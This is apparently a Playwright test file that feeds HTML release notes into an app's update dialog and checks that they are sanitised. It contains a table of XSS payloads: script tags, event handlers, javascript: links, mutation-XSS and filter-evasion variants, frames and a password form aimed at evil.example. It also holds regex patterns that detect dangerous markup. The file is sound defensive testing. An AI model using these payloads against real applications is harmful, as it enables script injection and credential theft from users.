/*
 * Feeds release notes to the update dialog and checks the markup that ends up in the page,
 * together with what the notes did besides: scripts run, remote addresses asked for, CSP reports.
 * openNotesDialog answers the version check itself and hands back show and putOff, which have to
 * be called in turn, since show opens the dialog from the settings screen and putOff closes it.
 * Three tables supply the cases: for the hostile notes the absence of forbidden markup and of
 * traces is checked, for the other two the exact result.
 */
import { expect, test, type Page } from '@playwright/test'
import { watchViolations } from './cspViolations'
import { openSignedIn } from './support'

const SETTINGS = '/subPackMyinfo/pages/system/index'
const dialog = (page: Page) => page.getByRole('dialog', { name: '发现新版本' })

/** What one case of notes left behind in the page besides the markup drawn. */
interface Traces {
  /** The names of the injected scripts that ran. */
  ran: string[]
  remoteRequests: string[]
  /** Reports of the page's CSP: sanitising a note must raise none, so that a real violation stands out. */
  violations: string[]
}

interface NotesDialog {
  /** Serves the notes as the answer to a version check by hand; resolves with the notes as drawn and what they left behind. */
  show(content: string): Promise<{ html: string; traces: Traces }>
  /** "以后再说": closes the dialog, ready for the next notes. */
  putOff(): Promise<void>
}

/**
 * The update dialog's release notes are backend HTML. The settings screen of the built app is
 * opened once in Chromium, and every case of notes is shown in the dialog in turn.
 */
async function openNotesDialog(page: Page): Promise<NotesDialog> {
  // The route handler reads this when a check arrives, so one route serves every case. Null stands
  // for the time before the first show.
  let content: string | null = null
  await page.route('**/api/v1/appVersion/checkNew', (route) =>
    route.fulfill({
      contentType: 'application/json',
      // The launch check is answered with an older version: no dialog until a case is served.
      body: JSON.stringify({ code: 200, message: '', data: { versionNumber: content === null ? '1.0.0' : '9.0.0', forceUpdate: false, content, url: '/x.apk' } }),
    }),
  )
  const remoteRequests: string[] = []
  page.on('request', (request) => {
    if (!request.url().startsWith('http://127.0.0.1')) remoteRequests.push(request.url())
  })
  const violations = await watchViolations(page)
  // Created before any script of the page runs: without the array an injected script would throw
  // at push and leave no trace in it.
  await page.addInitScript(() => {
    ;(window as unknown as { __ran: string[] }).__ran = []
  })
  await openSignedIn(page)
  await page.goto(SETTINGS)
  await page.locator('#splash').waitFor({ state: 'detached' })
  // Copies the lists, because the listener goes on adding to remoteRequests; a shared array would
  // make seen grow along with now and the difference come out empty.
  const allTraces = async (): Promise<Traces> => ({
    ran: await page.evaluate(() => [...(window as unknown as { __ran: string[] }).__ran]),
    remoteRequests: [...remoteRequests],
    violations: await violations(),
  })
  /** Everything left behind so far; each case's traces are what came after. */
  let seen = await allTraces()

  return {
    async show(notes) {
      // Set before the click, as the click sends the version check that is answered with it: now
      // 9.0.0 instead of 1.0.0, so the dialog opens.
      content = notes
      await page.getByText('当前版本').click()
      const html = await dialog(page).getByTestId('release-notes').locator('.update-dialog__font').innerHTML()
      const now = await allTraces()
      // Only what came after the last case: with two names in seen.ran and three now, slice(2)
      // leaves the one new name.
      const traces = {
        ran: now.ran.slice(seen.ran.length),
        remoteRequests: now.remoteRequests.slice(seen.remoteRequests.length),
        violations: now.violations.slice(seen.violations.length),
      }
      seen = now
      return { html, traces }
    },
    async putOff() {
      await dialog(page).getByText('以后再说').click()
      // Without this wait the next show could read the markup of the dialog still closing.
      await expect(dialog(page)).toHaveCount(0)
    },
  }
}

const NO_TRACES: Traces = { ran: [], remoteRequests: [], violations: [] }

/** Everything that must not survive: no element or attribute that could run, load or restyle anything. */
function expectInert(testCase: string, html: string, traces: Traces): void {
  // Soft expectations record a failure and go on. The \b ends the tag name, so the entry a catches
  // a link but not an abbr element, and i stays allowed although img and input are listed.
  expect.soft(html, testCase).not.toMatch(/<(script|iframe|form|input|button|img|svg|math|style|a|object|embed|link|meta|video|audio|textarea|select)\b/i)
  // Needs a blank before the name and an equals sign after it, so a word like style or onclick in
  // the running text is not taken for an attribute.
  expect.soft(html, testCase).not.toMatch(/\s(on\w+|style|href|src|action|formaction|xlink:href|class|id)=/i)
  expect.soft(html, testCase).not.toMatch(/javascript:/i)
  expect.soft(traces, testCase).toEqual(NO_TRACES)
}

/**
 * Holds no double quote and no blank, so it fits into a double-quoted attribute, an unquoted one
 * and a script element alike.
 */
const ran = (name: string) => `window.__ran.push('${name}')`

const HOSTILE: [string, string][] = [
  ['a script', `<p>新版本</p><script>${ran('script')}</script>`],
  ['an event handler', `<p onclick="${ran('onclick')}" onmouseover="${ran('hover')}">点这里</p>`],
  ['a broken picture with onerror', `<img src="x" onerror="${ran('onerror')}">`],
  ['a javascript: link', `<a href="javascript:${ran('link')}">详情</a>`],
  ['a frame', `<iframe src="https://evil.example/frame"></iframe><iframe srcdoc="<script>${ran('srcdoc')}</script>"></iframe>`],
  ['a form', `<form action="https://evil.example/steal"><input name="password"><button formaction="javascript:${ran('form')}">提交</button></form>`],
  ['a remote picture', `<img src="https://evil.example/track.png"><p style="background:url(https://evil.example/bg.png)">背景</p>`],
  ['a style element and attribute', `<style>body{display:none}</style><p style="position:fixed;inset:0">遮挡</p>`],
  ['inline SVG', `<svg onload="${ran('svg')}"><script>${ran('svgscript')}</script><a xlink:href="javascript:${ran('svglink')}"><text>x</text></a></svg>`],
  ['an object and embed', `<object data="https://evil.example/a.swf"></object><embed src="https://evil.example/b.swf">`],
  ['markup hidden in a font element', `<font size="3" color="red" face="x" onmouseover="${ran('font')}" style="color:red">字</font>`],
  ['a nested mutation trick', `<p><noscript><p title="</noscript><img src=x onerror=${ran('mxss')}>"></noscript></p>`],
  ['classes and ids that could borrow the app’s styles', `<p class="update-dialog__mask" id="app">样式</p>`],
  [
    'handlers and styles however they are spelt',
    `<p/onclick="${ran('slash')}">a</p><p title="x"onclick="${ran('quote')}">b</p><p\tONCLICK="${ran('tab')}"\nStyle="color:red">c</p><p onclick style>d</p>`,
  ],
  ['a body with a handler and a style of its own', `<body onload="${ran('body')}" style="display:none"><p>正文</p></body>`],
  ['a style element in SVG and in capitals', `<svg><style>text{fill:red}</style></svg><STYLE>p{color:red}</STYLE>`],
]

/**
 * Name, notes and expected markup. A font size such as 2, +1 or 4 is kept; 100px loses the
 * attribute but not the element, and a colour goes while the size beside it stays.
 */
const HARMLESS: [string, string, string][] = [
  ['paragraphs and line breaks', '<p>第一行<br>第二行</p><p>第二段</p>', '<p>第一行<br>第二行</p><p>第二段</p>'],
  ['lists', '<ul><li>修复</li></ul><ol><li>优化</li></ol>', '<ul><li>修复</li></ul><ol><li>优化</li></ol>'],
  ['strong and emphasis', '<strong>重要</strong><b>粗</b><em>强调</em><i>斜</i>', '<strong>重要</strong><b>粗</b><em>强调</em><i>斜</i>'],
  ['the font element with its size', '<font size="2">小字</font><font size="+1">大字</font>', '<font size="2">小字</font><font size="+1">大字</font>'],
  ['the font size without the rest', '<font size="4" color="red">红</font>', '<font size="4">红</font>'],
  ['a font size out of range', '<font size="100px">字</font>', '<font>字</font>'],
  ['plain text with entities', '1 &lt; 2 &amp; 3', '1 &lt; 2 &amp; 3'],
  [
    'text that names handlers and styles',
    '<p>新增 online 模式、style 设置与 "onclick" 说明</p> on/off \'only\' Style',
    '<p>新增 online 模式、style 设置与 "onclick" 说明</p> on/off \'only\' Style',
  ],
]

/**
 * Two kinds of loss: style and textarea elements go with all they hold, while a paragraph loses
 * its attributes but keeps its text.
 */
const DROPPED: [string, string, string][] = [
  ['a style element with its rules', '<style>body{display:none}</style><p>正文</p>', '<p>正文</p>'],
  ['a style element in SVG with its rules', '<svg><style>text{fill:red}</style></svg><p>正文</p>', '<p>正文</p>'],
  ['handlers and styles, keeping the text', '<p onclick="x()" style="color:red">正文</p>', '<p>正文</p>'],
  ['a text field with what it holds', '<textarea><p onclick="x()">online</p></textarea><p>正文</p>', '<p>正文</p>'],
]

// One page for all cases; a case that fails is reported and the others still run.
test('release notes that carry anything able to run, load or restyle come out inert', async ({ page }) => {
  const notesDialog = await openNotesDialog(page)
  for (const [name, content] of HOSTILE) {
    const testCase = `notes with ${name}`
    // A failed check in expectInert does not throw, so the dialog is still closed afterwards and
    // the next case starts from the same state.
    await test.step(testCase, async () => {
      const { html, traces } = await notesDialog.show(content)
      expectInert(testCase, html, traces)
      await notesDialog.putOff()
    })
  }
})

test('release notes drop what cannot be drawn safely and keep the harmless formatting', async ({ page }) => {
  const notesDialog = await openNotesDialog(page)
  for (const [verb, table] of [['drop', DROPPED], ['keep', HARMLESS]] as const) {
    for (const [name, content, expected] of table) {
      const testCase = `notes ${verb} ${name}`
      await test.step(testCase, async () => {
        const { html, traces } = await notesDialog.show(content)
        expect.soft(html, testCase).toBe(expected)
        expect.soft(traces, testCase).toEqual(NO_TRACES)
        await notesDialog.putOff()
      })
    }
  }
})

test('long release notes scroll within their box while the buttons stay drawn above them', async ({ page }) => {
  const content = Array.from({ length: 30 }, (_, index) => `<p>第${index + 1}条更新说明</p>`).join('')
  await (await openNotesDialog(page)).show(content)
  const box = page.getByTestId('release-notes')
  const { scrollHeight, clientHeight } = await box.evaluate((element) => ({ scrollHeight: element.scrollHeight, clientHeight: element.clientHeight }))
  expect(clientHeight).toBe(150)
  expect(scrollHeight).toBeGreaterThan(clientHeight)
  const later = page.getByText('以后再说')
  const laterBox = await later.boundingBox()
  if (!laterBox) throw new Error('no postpone button drawn')
  // elementFromPoint gives the topmost element at the middle of the button; a box at x 100 with
  // width 80 is probed at x 140. Notes spilling over the button would answer with their own text.
  const onTop = await page.evaluate(
    ([x, y]) => document.elementFromPoint(x, y)?.textContent ?? '',
    [laterBox.x + laterBox.width / 2, laterBox.y + laterBox.height / 2] as const,
  )
  expect(onTop).toBe('以后再说')
  await box.evaluate((element) => element.scrollTo(0, element.scrollHeight))
  // The last of the thirty paragraphs must be reachable: scrolled to the end, the box no longer
  // cuts it off.
  await expect(page.getByText('第30条更新说明')).toBeInViewport()
})
